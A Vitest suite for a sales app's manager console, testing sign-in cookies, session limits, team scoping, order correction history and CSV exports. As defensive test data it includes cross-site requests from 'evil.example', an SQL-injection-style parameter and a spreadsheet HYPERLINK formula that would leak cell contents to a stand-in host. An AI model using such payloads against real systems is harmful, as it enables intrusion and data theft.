import { execFileSync } from 'node:child_process';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { offsetPosition } from '../src/domain/geo.ts';
import { consoleGet, HOME, PASSWORD, retailerByName, startServer, type TestServer } from './helpers.ts';

let s: TestServer;
let demo: string;
let kiran: string;
let manager: string;
let kiranOrder: string;
let demoOrder: string;
/**
 * Must stay the day of the server's clock. The suite moves the clock on by minutes only; the one
 * long jump is taken back.
 */
const TODAY = '2026-03-10'; // NOON_IST

/**
 * Without a cookie the request goes out as from someone who is not signed in.
 */
const get = (url: string, cookie?: string) => consoleGet(s, url, cookie);

/**
 * Judges nothing itself: a refused sign-in comes back the same way, with its status and a null
 * `setCookie`, so the tests of refusals can use it too.
 */
async function signIn(username: string, password = PASSWORD): Promise<{ status: number; json: any; setCookie: string | null }> {
  const r = await fetch(`${s.url}/_api/console/signin`, {
    method: 'POST', headers: { 'content-type': 'application/json' }, body: JSON.stringify({ username, password }),
  });
  return { status: r.status, json: await r.json(), setCookie: r.headers.get('set-cookie') };
}

const cookieOf = (setCookie: string | null) => setCookie!.split(';')[0]!;

/**
 * Opens a new session with each call. Tests that end or age a session use one of these, so the
 * shared `manager` cookie stays valid for the rest.
 */
async function managerCookie(username: string): Promise<string> {
  const r = await signIn(username);
  expect(r.json.signedIn).toBe(true);
  return cookieOf(r.setCookie);
}

/**
 * Metres from HOME, under the field names the app's requests use, so the result can be spread into
 * a request body.
 */
const at = (north: number, east: number) => {
  const p = offsetPosition(HOME.latitude, HOME.longitude, north, east);
  return { latitude: p.lat, longitude: p.lng };
};

beforeAll(async () => {
  // The cookie, idle and presence tests below count on these numbers: a cookie life of 7 days, an
  // idle limit of 12 hours and a radius of 200 m.
  s = await startServer({ settings: { sessionIdleHours: 12, sessionMaxDays: 7, visitRadiusM: 200 } });
  demo = await s.signIn('demo', HOME);
  kiran = await s.signIn('kiran', null);
  manager = await managerCookie('manager');

  // demo's morning: a solo start, positions along the street, two visits (one 250 m from the shop), an order and a correction.
  expect((await s.post('dayStartWorking', { uid: demo, workingcode: 'S', working_area: 'Indiranagar' })).status).toBe(100);
  const annapurna = retailerByName(s.sql, 'Annapurna General Stores'); // 150 m south
  const ganesh = retailerByName(s.sql, 'Ganesh Provision Store'); // 200 m north
  // Positions at minutes 0, 1 and 2, the last one at the Annapurna shop. The visit follows at
  // minute 3, so its nearest position is the one a minute earlier.
  for (const north of [0, -75, -150]) {
    await s.post('updateLocation', { uid: demo, ...at(north, 0) });
    s.clock.advance(60_000);
  }
  expect((await s.post('retailerVisit', { uid: demo, rid: String(annapurna.id), reason_id: '1' })).status).toBe(100);
  // The next position comes at minute 6, three minutes after the first visit, so it does not
  // displace the one at the shop.
  s.clock.advance(3 * 60_000);
  await s.post('updateLocation', { uid: demo, ...at(-50, 0) });
  s.clock.advance(60_000);
  // At minute 7 the nearest position is 50 m south of HOME and the shop is 200 m north: 250 m,
  // beyond the radius.
  expect((await s.post('retailerVisit', { uid: demo, rid: String(ganesh.id), reason_id: '2' })).status).toBe(100);
  const products = (await s.post('getProductList', { uid: demo, rid: String(ganesh.id) })).data;
  const sugar = products.find((p: any) => p.product_name === 'Orvanta Sugar 1 kg');
  const booked = await s.post('bookOrder', { order_by: String(ganesh.id), order_book_by: demo, itemlist: [{ pid: sugar.pid, s_rate: sugar.rate, qty: 10 }] });
  demoOrder = booked.data.oid;
  // Changes the line from 10 at 48 to 12 at 47. The views, the export and the history below all
  // rest on this one correction.
  expect((await s.post('updateOrderItem', { oid: demoOrder, pid: sugar.pid, newQty: 12, s_rate: 47 })).status).toBe(100);

  // Kiran books nothing in this setup, so this order comes from the demo data. It serves as the
  // order that the first manager must not see.
  kiranOrder = String((s.sql.prepare('select id from sales_order where user_id = ? order by id limit 1').get(Number(kiran)) as any).id);
});
afterAll(async () => {
  await s.close();
});

/**
 * The reads that need a session. `me` is not among them because it answers a stranger with
 * signedIn false where these answer 401.
 */
const READS = (rep: string) => [
  'today', `map?rep=${rep}&day=${TODAY}`, `visits?from=${TODAY}&to=${TODAY}`, `orders?from=${TODAY}&to=${TODAY}`,
  `orders/${demoOrder}`, 'retailers-incomplete', `export/visits.csv?from=${TODAY}&to=${TODAY}`, `export/orders.csv?from=${TODAY}&to=${TODAY}`,
  `export/track.csv?rep=${rep}&day=${TODAY}`,
];

describe('console sign-in', () => {
  it('sets an HttpOnly, SameSite=Strict cookie on the console path, without Secure over plain HTTP', async () => {
    // The capital letter is deliberate input: the name must be found whatever its case.
    const r = await signIn('Manager');
    expect(r.status).toBe(200);
    expect(r.json).toEqual({ signedIn: true, fullname: 'Prakash Nair' });
    const attrs = r.setCookie!.split(';').map((a) => a.trim());
    expect(attrs[0]).toMatch(/^sr_console=[A-Za-z0-9_-]{43}$/);
    // `arrayContaining` leaves the order and any further attributes open, which is why the absence
    // of Secure needs the separate check below. The Max-Age follows from sessionMaxDays: 7 days
    // are 604,800 s.
    expect(attrs).toEqual(expect.arrayContaining(['HttpOnly', 'SameSite=Strict', 'Path=/_api/console/', `Max-Age=${7 * 86_400}`]));
    expect(attrs).not.toContain('Secure');
    // Only the token's hash is stored.
    const token = attrs[0]!.split('=')[1]!;
    // Turns all the session rows into one text, so the token would be found in whichever column it
    // stood.
    expect(JSON.stringify(s.sql.prepare('select * from user_session').all())).not.toContain(token);
  });

  // The representative's password is right, so it is the role that is refused. A wrong password
  // and an unknown name get the same words, so the reply does not tell which names exist.
  it.each([
    ['a representative', 'demo', PASSWORD, 'The console is for managers. Representatives use the app.'],
    ['a wrong password', 'manager', 'nope', 'Invalid user name or password.'],
    ['an unknown name', 'nobody', PASSWORD, 'Invalid user name or password.'],
  ])('refuses %s', async (_what, username, password, error) => {
    const r = await signIn(username, password);
    // A refused sign-in is an ordinary answer with status 200; the page reads `signedIn`.
    expect(r.status).toBe(200);
    expect(r.json).toEqual({ signedIn: false, error });
    expect(r.setCookie).toBeNull();
  });

  // PostgreSQL cannot hold a NUL: such a name must be refused before the lookup and the lock count.
  it('refuses a name holding a NUL character before anything is read or counted', async () => {
    // The rows that count failed sign-ins. Comparing them before and after shows whether an
    // attempt was counted.
    const locks = () => s.sql.prepare('select * from login_pair').all();
    const before = locks();
    const r = await signIn('manager\u0000x');
    expect(r.status).toBe(400);
    expect(r.setCookie).toBeNull();
    expect(locks()).toEqual(before);
  });

  it('keeps a manager out of the app: no sign-in, and the console session is no bearer token', async () => {
    const login = await s.post('login', { username: 'manager', passwd: PASSWORD, app_version: 5.1 }, null);
    expect(login.status).toBe(101);
    expect(login.data.token).toBeUndefined();
    const token = manager.split('=')[1];
    // The token is valid for the console at this moment, so the 401 shows that the app does not
    // accept console sessions.
    const r = await s.post('getDashboardData', { uid: demo, ...HOME }, `Bearer ${token}`);
    expect(r.http).toBe(401);
  });

  it('ends the session with "Sign out"', async () => {
    const cookie = await managerCookie('manager');
    expect((await get('me', cookie)).json.signedIn).toBe(true);
    const out = await fetch(`${s.url}/_api/console/signout`, { method: 'POST', headers: { cookie, 'content-type': 'application/json' }, body: '{}' });
    // An empty value with Max-Age=0 makes the browser drop the cookie.
    expect(out.headers.get('set-cookie')).toMatch(/^sr_console=; .*Max-Age=0/);
    // Sends the old cookie once more: the session must be over on the server too, not just
    // forgotten by the browser.
    expect((await get('me', cookie)).json).toEqual({ signedIn: false });
  });

  // The content type the console's own requests carry. The cases below add a foreign origin or
  // browser mark to it, so that JSON alone is not enough to be let in.
  const json = { 'content-type': 'application/json' };
  // As manager2, so that the suite's session of manager is not pushed out (a user keeps at most five).
  it.each([
    ['a form of another site', { 'content-type': 'text/plain', origin: 'http://evil.example' }, 'x={}'],
    ['a form without an origin', { 'content-type': 'application/x-www-form-urlencoded' }, 'x=1'],
    ['JSON from another origin', { ...json, origin: 'http://evil.example' }, '{}'],
    ['JSON from the same host on another port', { ...json, origin: 'http://127.0.0.1:1' }, '{}'],
    ['JSON from an opaque origin', { ...json, origin: 'null' }, '{}'],
    ['JSON the browser marks cross-site', { ...json, 'sec-fetch-site': 'cross-site' }, '{}'],
    ['JSON the browser marks same-site only', { ...json, 'sec-fetch-site': 'same-site' }, '{}'],
    ['a request without a body from another origin', { origin: 'http://evil.example' }, undefined],
    ['a request without a body the browser marks cross-site', { 'sec-fetch-site': 'cross-site' }, undefined],
  ])('refuses a sign-out by %s and keeps the manager signed in', async (_what, headers, body) => {
    const cookie = await managerCookie('manager2');
    // The cookie is valid in every case, so the refusal must come from the headers or the kind of
    // body.
    const out = await fetch(`${s.url}/_api/console/signout`, { method: 'POST', headers: { ...headers, cookie }, body });
    expect(out.status).toBe(403);
    expect(await out.json()).toEqual({ error: 'Not allowed from another site.' });
    // A Set-Cookie here could still sign the manager out in the browser, even with the session
    // kept on the server.
    expect(out.headers.get('set-cookie')).toBeNull();
    expect((await get('me', cookie)).json.signedIn).toBe(true);
  });

  it('takes a sign-out and a sign-in that the browser marks as from the console itself', async () => {
    const cookie = await managerCookie('manager2');
    // `s.url` carries the real host and port, so the origin matches the address the request goes
    // to. This is the counterpart of the refusals above.
    const self = { ...json, origin: s.url, 'sec-fetch-site': 'same-origin' };
    const out = await fetch(`${s.url}/_api/console/signout`, { method: 'POST', headers: { ...self, cookie }, body: '{}' });
    expect(await out.json()).toEqual({ signedOut: true });
    expect((await get('me', cookie)).json).toEqual({ signedIn: false });
    const r = await fetch(`${s.url}/_api/console/signin`, { method: 'POST', headers: self, body: JSON.stringify({ username: 'manager2', password: PASSWORD }) });
    expect((await r.json()).signedIn).toBe(true);
  });

  it('refuses a sign-in posted by another site before the password is checked or counted', async () => {
    const locks = () => s.sql.prepare('select * from login_pair').all();
    const before = locks();
    const r = await fetch(`${s.url}/_api/console/signin`, {
      method: 'POST', headers: { 'content-type': 'text/plain', origin: 'http://evil.example' },
      body: JSON.stringify({ username: 'manager2', password: 'guess' }),
    });
    expect(r.status).toBe(403);
    expect(r.headers.get('set-cookie')).toBeNull();
    // Unchanged rows mean that other sites cannot lock a manager out by posting wrong passwords.
    expect(locks()).toEqual(before);
  });

  it('ends a session left unused for longer than the idle limit', async () => {
    const cookie = await managerCookie('manager');
    // One hour past the idle limit of 12 hours.
    s.clock.advance(13 * 3_600_000);
    try {
      expect((await get('me', cookie)).json).toEqual({ signedIn: false });
    } finally {
      // The clock is shared. Left 13 hours ahead, it would be past midnight, TODAY would no longer
      // be the current day and the shared manager session would have been idle too long.
      s.clock.advance(-13 * 3_600_000);
    }
  });

  it('shares the lock after failed sign-ins with the app', async () => {
    // A server of its own, because the low limit and the lock would disturb the sign-ins of the
    // other tests.
    const locked = await startServer({ settings: { loginMaxFailures: 2 } });
    try {
      const post = (username: string, password: string) => fetch(`${locked.url}/_api/console/signin`, {
        method: 'POST', headers: { 'content-type': 'application/json' }, body: JSON.stringify({ username, password }),
      });
      // One failure in the app and one in the console make the two allowed. Counted apart, neither
      // would reach the limit and the right password would then be accepted.
      await locked.post('login', { username: 'manager2', passwd: 'wrong', app_version: 5.1 }, null);
      expect(await (await post('manager2', 'wrong')).json()).toMatchObject({ signedIn: false });
      const r = await post('manager2', PASSWORD);
      expect(await r.json()).toEqual({ signedIn: false, error: 'Too many failed sign-ins. Try again later.' });
      expect(r.headers.get('set-cookie')).toBeNull();
    } finally {
      await locked.close();
    }
  });

  it('marks the cookie Secure under TLS', async () => {
    const dir = s.dir;
    const key = path.join(dir, 'key.pem');
    const cert = path.join(dir, 'cert.pem');
    // Needs the `openssl` command on the machine. The certificate is self-signed and valid for a
    // day, and the key is written without a passphrase so that the server can load it unattended.
    execFileSync('openssl', ['req', '-x509', '-newkey', 'rsa:2048', '-nodes', '-keyout', key, '-out', cert, '-days', '1', '-subj', '/CN=127.0.0.1'], { stdio: 'ignore' });
    const tls = await startServer({ settings: { tlsCert: cert, tlsKey: key } });
    try {
      // `inject` hands the request to the server without a network connection, so no client has to
      // accept the self-signed certificate.
      const r = await tls.app.inject({ method: 'POST', url: '/_api/console/signin', payload: { username: 'manager', password: PASSWORD } });
      expect(r.json().signedIn).toBe(true);
      expect(String(r.headers['set-cookie']).split(';').map((a) => a.trim())).toContain('Secure');
    } finally {
      await tls.close();
    }
  });
});

describe('console scope', () => {
  it.each(READS('1').map((u) => [u]))('refuses %s without a session, with a bad cookie and with a representative\'s session', async (url) => {
    const repToken = s.tokenOf(demo);
    // No cookie, a made-up one, a representative's app token under the console's name, and a
    // manager's valid token under another name. The last shows that the name of the cookie counts
    // too.
    for (const cookie of [undefined, 'sr_console=garbage', `sr_console=${repToken}`, `other=${manager.split('=')[1]}`]) {
      const r = await get(url, cookie);
      expect(r.status, `${url} with ${cookie}`).toBe(401);
      expect(r.json).toEqual({ error: 'Please sign in.' });
      // The opening question tells nothing either.
      expect((await get('me', cookie)).json).toEqual({ signedIn: false });
    }
  });

  // The addresses are functions because vitest reads this table before beforeAll runs, when
  // `kiran` and `kiranOrder` are still undefined.
  it.each([
    ['the map', () => `map?rep=${kiran}&day=${TODAY}`],
    ['the visits', () => `visits?from=${TODAY}&to=${TODAY}&rep=${kiran}`],
    ['the orders', () => `orders?from=2026-01-01&to=${TODAY}&rep=${kiran}`],
    ['an order', () => `orders/${kiranOrder}`],
    ['the retailers to complete', () => `retailers-incomplete?rep=${kiran}`],
    ['the visits export', () => `export/visits.csv?from=${TODAY}&to=${TODAY}&rep=${kiran}`],
    ['the orders export', () => `export/orders.csv?from=2026-01-01&to=${TODAY}&rep=${kiran}`],
    ['the track export', () => `export/track.csv?rep=${kiran}&day=${TODAY}`],
  ])('refuses the other team\'s representative in %s', async (_what, url) => {
    const r = await get(url(), manager);
    // The reply is 404, not a refusal of permission, so it does not confirm that the
    // representative or order exists.
    expect(r.status).toBe(404);
    expect(r.text).not.toContain('Kiran');
  });

  it('lists only the own teams\' people, orders, visits and retailers', async () => {
    // The expected ids come straight from the tables, independent of the console's own queries.
    // Both sides are sorted before comparing, since the order of the people is not under test.
    const north = (s.sql.prepare("select u.id from app_user u join team t on t.id = u.team_id where t.name = 'North'").all() as any[]).map((r) => String(r.id));
    const me = (await get('me', manager)).json;
    expect(me.teams.map((t: any) => t.name)).toEqual(['North']);
    expect(me.reps.map((r: any) => r.id).sort()).toEqual(north.sort());
    expect((await get('today', manager)).json.rows.map((r: any) => r.id).sort()).toEqual(north.sort());
    for (const url of [`orders?from=2026-01-01&to=${TODAY}`, 'retailers-incomplete', `visits?from=2026-02-20&to=${TODAY}`]) {
      const rows = (await get(url, manager)).json.rows;
      // Guards the next check: `every` is true for an empty list.
      expect(rows.length, url).toBeGreaterThan(0);
      expect(rows.every((r: any) => north.includes(r.repId)), url).toBe(true);
    }
    const south = await managerCookie('manager2');
    const theirs = (await get(`orders?from=2026-01-01&to=${TODAY}`, south)).json.rows;
    // The other manager does see this order, so its absence above is due to the team and not to
    // the date span.
    expect(theirs.some((o: any) => o.oid === kiranOrder)).toBe(true);
    expect((await get(`orders/${demoOrder}`, south)).status).toBe(404);
  });

  // The manager is signed in, so only the parameters can be at fault. The long span covers 433
  // days; the one from 2026-01-01, 68 days, is accepted elsewhere in this suite.
  it.each([
    ['a span the wrong way round', `visits?from=${TODAY}&to=2026-03-01`],
    ['a span too long', `orders?from=2025-01-01&to=${TODAY}`],
    ['a date that does not exist', `map?rep=1&day=2026-02-30`],
    ['a malformed date', `visits?from=10-03-2026&to=${TODAY}`],
    ['an unknown parameter', 'today?x=1'],
    ['a malformed representative', `map?rep=1%20or%201=1&day=${TODAY}`],
  ])('refuses %s', async (_what, url) => {
    const r = await get(url, manager);
    expect(r.status).toBe(400);
    expect(r.json.error).toEqual(expect.any(String));
  });

  it('answers only reads: nothing changes the data', async () => {
    for (const method of ['POST', 'PUT', 'DELETE']) {
      const r = await fetch(`${s.url}/_api/console/orders/${demoOrder}`, { method, headers: { cookie: manager } });
      // The same address answers a GET, so the 404 means that no such method exists for it.
      expect(r.status).toBe(404);
    }
  });
});

describe('console views', () => {
  it('shows demo\'s day on the Today row', async () => {
    const r = (await get('today', manager)).json;
    expect(r.day).toBe(TODAY);
    const row = r.rows.find((x: any) => x.id === demo);
    expect(row).toMatchObject({
      fullname: 'Demo Representative', team: 'North',
      day: { code: 'S', area: 'Indiranagar', endedAt: null, with: [] },
      visits: 3, // the two of the morning and the one the demo placement records
      orders: 3, // two seeded for today and the one booked
    });
    expect(row.lastPosition.lat).toBeCloseTo(at(-50, 0).latitude, 9);
    const paise = s.sql.prepare("select sum(amount_paise - discount_paise) p from sales_order where user_id = ? and booked_day = ? and status <> 'CANCEL'").get(Number(demo), TODAY) as any;
    expect(row.amount).toBe(paise.p / 100);
    const asha = r.rows.find((x: any) => x.fullname === 'Asha Verma');
    expect(asha).toMatchObject({ day: null, lastPosition: null, visits: 0, orders: 2 });
  });

  it('draws the map of a day: the track in time order, visits with presence, the own retailers', async () => {
    const r = (await get(`map?rep=${demo}&day=${TODAY}`, manager)).json;
    expect(r.track.map((p: any) => p.lat)).toEqual([0, -75, -150, -50].map((n) => at(n, 0).latitude));
    expect(r.track.map((p: any) => p.at)).toEqual([...r.track.map((p: any) => p.at)].sort());
    // Earliest first. The Balaji visit comes from the demo data and has no position near its time.
    expect(r.visits.map((v: any) => [v.shopname, v.reason, v.presence])).toEqual([
      ['Balaji Kirana Store', 'Stock Available', 'NO_POSITION'],
      ['Annapurna General Stores', 'Stock Available', 'AT_SHOP'],
      ['Ganesh Provision Store', 'High Rate', 'FAR'],
    ]);
    // From 50 m south to 200 m north is 250 m; the precision of 0 allows half a metre either way.
    expect(r.visits[2].distanceM).toBeCloseTo(250, 0);
    // Only retailers with a position can be drawn. The others are reported as a number, so the
    // manager knows the map is not complete.
    const own = s.sql.prepare('select count(*) n from retailer where user_id = ? and latitude is not null').get(Number(demo)) as any;
    expect(r.retailers.length).toBe(own.n);
    expect(r.retailersWithoutPosition).toBeGreaterThan(0);
  });

  it('shows an order with its lines and its correction history', async () => {
    const r = (await get(`orders/${demoOrder}`, manager)).json;
    expect(r).toMatchObject({ partyname: 'Ganesh Provision Store', order_status: 'CONFIRM', rep: 'Demo Representative' });
    // The ordered values stay at 10 and 48 while the billed ones move to 12 and 47. The amount
    // follows the billed values: 12 × 47 = 564.
    expect(r.itemlist).toEqual([expect.objectContaining({ product_name: 'Orvanta Sugar 1 kg', qty: 10, billed_qty: 12, o_rate: 48, s_rate: 47, amount: 564 })]);
    expect(r.corrections).toEqual([expect.objectContaining({
      product_name: 'Orvanta Sugar 1 kg', by: 'Demo Representative', qtyBefore: 10, qtyAfter: 12, rateBefore: 48, rateAfter: 47,
    })]);
    const list = (await get(`orders?from=${TODAY}&to=${TODAY}`, manager)).json.rows;
    // The 564 of the line plus 28.20 tax, which is 5 percent, gives 592.20.
    expect(list.find((o: any) => o.oid === demoOrder)).toMatchObject({ corrections: 1, order_amount: 592.2, order_tax: 28.2 });
  });

  it('exports the visits and orders as CSV with a header row and plain numbers', async () => {
    const v = await get(`export/visits.csv?from=${TODAY}&to=${TODAY}&rep=${demo}`, manager);
    expect(v.headers.get('content-type')).toBe('text/csv; charset=utf-8');
    expect(v.headers.get('content-disposition')).toBe(`attachment; filename="visits-${TODAY}-${TODAY}.csv"`);
    const lines = v.text.trimEnd().split('\r\n');
    expect(lines[0]).toBe('date,time,representative,retailer,reason,distance_m,presence');
    expect(lines.slice(1).map((l) => l.split(',').slice(3).join(','))).toEqual([
      'Ganesh Provision Store,High Rate,250,FAR',
      'Annapurna General Stores,Stock Available,0,AT_SHOP',
      'Balaji Kirana Store,Stock Available,,NO_POSITION',
    ]);
    const o = await get(`export/orders.csv?from=${TODAY}&to=${TODAY}&rep=${demo}`, manager);
    const rows = o.text.trimEnd().split('\r\n');
    expect(rows[0]).toBe('order,date,time,representative,party,placed_by,status,amount,tax,discount_percent,discount,payable,corrections');
    expect(rows.find((l) => l.startsWith(`${demoOrder},`))).toMatch(new RegExp(`^${demoOrder},${TODAY},\\d\\d:\\d\\d,Demo Representative,Ganesh Provision Store,RETAILER,CONFIRM,592.20,28.20,2,11.84,580.36,1$`));
  });

  it('lists the retailers to complete with what each lacks', async () => {
    const rows = (await get(`retailers-incomplete?rep=${demo}`, manager)).json.rows;
    // This retailer does have a position, so only two of the three kinds are listed. The array
    // must match in full, including its order.
    expect(rows.find((r: any) => r.shopname === 'Navrang Traders')).toMatchObject({ missing: ['class', 'pincode'] });
    expect(rows.every((r: any) => r.missing.length > 0)).toBe(true);
  });

  it('answers an empty team, an empty day and a day without positions with empty lists', async () => {
    const w = s.sql;
    const hash = (w.prepare("select password_hash from app_user where username = 'manager'").get() as any).password_hash;
    w.prepare("insert into team (name) values ('East')").run();
    const team = (w.prepare("select id from team where name = 'East'").get() as any).id;
    w.prepare("insert into app_user (username, fullname, mobile, usertype, team_id, password_hash, created_at) values ('manager3', 'Empty Team', '9000000199', 'MANAGER', null, ?, '2026-01-01')").run(hash);
    const id = (w.prepare("select id from app_user where username = 'manager3'").get() as any).id;
    w.prepare('insert into team_manager (manager_id, team_id) values (?, ?)').run(id, team);
    const empty = await managerCookie('manager3');
    expect((await get('me', empty)).json.reps).toEqual([]);
    expect((await get('today', empty)).json.rows).toEqual([]);
    for (const url of [`visits?from=${TODAY}&to=${TODAY}`, `orders?from=${TODAY}&to=${TODAY}`, 'retailers-incomplete']) {
      expect((await get(url, empty)).json.rows, url).toEqual([]);
    }
    expect((await get(`export/orders.csv?from=${TODAY}&to=${TODAY}`, empty)).text).toBe('order,date,time,representative,party,placed_by,status,amount,tax,discount_percent,discount,payable,corrections\r\n');
    expect((await get(`visits?from=2026-03-11&to=2026-03-12`, manager)).json.rows).toEqual([]);
    const asha = (await get('me', manager)).json.reps.find((r: any) => r.fullname === 'Asha Verma').id;
    const map = (await get(`map?rep=${asha}&day=${TODAY}`, manager)).json;
    expect(map).toMatchObject({ track: [], visits: [] });
  });
});

describe('correction history', () => {
  // Takes the first line of the order, which is enough because this order has a single line.
  const sugarOf = async (oid: string) => (await s.post('getOrderDetails', { oid })).data.orderDetails.itemlist[0];
  // Ordered by id, so the last element is the newest correction.
  const history = (oid: string) => s.sql.prepare('select * from order_correction where order_id = ? order by id').all(Number(oid)) as any[];

  it('records who, when, the line and the values before and after with an accepted correction', async () => {
    const before = history(demoOrder).length;
    const line = await sugarOf(demoOrder);
    expect((await s.post('updateOrderItem', { oid: demoOrder, pid: line.pid, newQty: 5, s_rate: 48 })).status).toBe(100);
    const rows = history(demoOrder);
    expect(rows.length).toBe(before + 1);
    // The values before are those the setup's correction left, 12 at 47 rupees. Rates are stored
    // in paise, so 47 and 48 become 4700 and 4800.
    expect(rows.at(-1)).toMatchObject({
      user_id: Number(demo), product_name: 'Orvanta Sugar 1 kg', qty_before: 12, qty_after: 5, rate_before_paise: 4700, rate_after_paise: 4800,
    });
    // Compared with the server's clock, not the machine's, since the suite moves it. Five seconds
    // leave room for the time the calls take.
    expect(Math.abs(Date.parse(rows.at(-1).corrected_at) - s.clock.now().getTime())).toBeLessThan(5000);
  });

  // Each case spoils one value and keeps the other usable, so the refusal can be traced to that
  // value.
  it.each([
    ['a refused quantity', { newQty: 0, s_rate: 48 }],
    ['a missing rate', { newQty: 3, s_rate: null }],
  ])('records nothing for %s', async (_what, change) => {
    const before = history(demoOrder).length;
    const line = await sugarOf(demoOrder);
    expect((await s.post('updateOrderItem', { oid: demoOrder, pid: line.pid, ...change })).status).toBe(101);
    expect(history(demoOrder).length).toBe(before);
  });

  it('keeps neither the change nor its history when the change fails part-way', async () => {
    const line = await sugarOf(demoOrder);
    const before = history(demoOrder).length;
    const w = s.sql;
    // The order's totals are written after the line and its history: failing there must undo both.
    const trigger = w.dialect === 'sqlite'
      ? ["create trigger fail_totals before update on sales_order begin select raise(abort, 'disk full'); end"]
      : [
        "create function fail_totals() returns trigger language plpgsql as $$ begin raise exception 'disk full'; end $$",
        'create trigger fail_totals before update on sales_order for each row execute function fail_totals()',
      ];
    for (const t of trigger) w.prepare(t).run();
    try {
      const r = await s.post('updateOrderItem', { oid: demoOrder, pid: line.pid, newQty: 9, s_rate: 48 });
      expect(r.http).toBe(500);
    } finally {
      // Must run even when a check fails: with the trigger in place every later update of an order
      // on this shared server would fail. In PostgreSQL the function goes last, because the
      // trigger depends on it.
      w.prepare(w.dialect === 'sqlite' ? 'drop trigger fail_totals' : 'drop trigger fail_totals on sales_order').run();
      if (w.dialect === 'postgres') w.prepare('drop function fail_totals()').run();
    }
    expect(history(demoOrder).length).toBe(before);
    // The attempt asked for 9, a quantity the line did not have, so a change left behind would
    // show here.
    expect((await sugarOf(demoOrder)).billed_qty).toBe(line.billed_qty);
  });
});

describe('CSV exports of what representatives typed', () => {
  it('keep a text a spreadsheet would run as a formula as text, and amounts as plain numbers', async () => {
    const distributor = (s.sql.prepare('select distributor_id from user_distributor where user_id = ? order by distributor_id').get(Number(demo)) as any).distributor_id;
    const added = await s.post('addRetailer', {
      ownername: '+91 owner', shopname: '=HYPERLINK("http://x.example/?"&A1,"Open")', mobile: '9876500077', taxid: '',
      address: '@SUM(1+1), Market Road', super_order_user: String(distributor), pincode: '560041', creditlimit: '1000',
      ...at(10, 10), uid: demo, retailer_type: 'A',
    });
    expect(added.status).toBe(100);
    const rid = added.data.rid;
    s.clock.advance(60_000);
    expect((await s.post('retailerVisit', { uid: demo, rid, reason_id: '1' })).status).toBe(100);
    const products = (await s.post('getProductList', { uid: demo, rid })).data;
    const oid = (await s.post('bookOrder', { order_by: rid, order_book_by: demo, itemlist: [{ pid: products[0].pid, s_rate: products[0].rate, qty: 2 }] })).data.oid;

    const visits = (await get(`export/visits.csv?from=${TODAY}&to=${TODAY}&rep=${demo}`, manager)).text.split('\r\n');
    expect(visits.find((l) => l.includes('HYPERLINK'))).toMatch(/^2026-03-10,\d\d:\d\d,Demo Representative,"'=HYPERLINK\(""http:\/\/x\.example\/\?""&A1,""Open""\)",Stock Available,[\d.]+,AT_SHOP$/);
    const orders = (await get(`export/orders.csv?from=${TODAY}&to=${TODAY}&rep=${demo}`, manager)).text.split('\r\n');
    expect(orders.find((l) => l.startsWith(`${oid},`))).toMatch(new RegExp(`^${oid},2026-03-10,\\d\\d:\\d\\d,Demo Representative,"'=HYPERLINK\\(""http://x\\.example/\\?""&A1,""Open""\\)",RETAILER,CONFIRM,\\d+\\.\\d\\d,\\d+\\.\\d\\d,\\d+(\\.\\d+)?,\\d+\\.\\d\\d,\\d+\\.\\d\\d,0$`));
  });
});
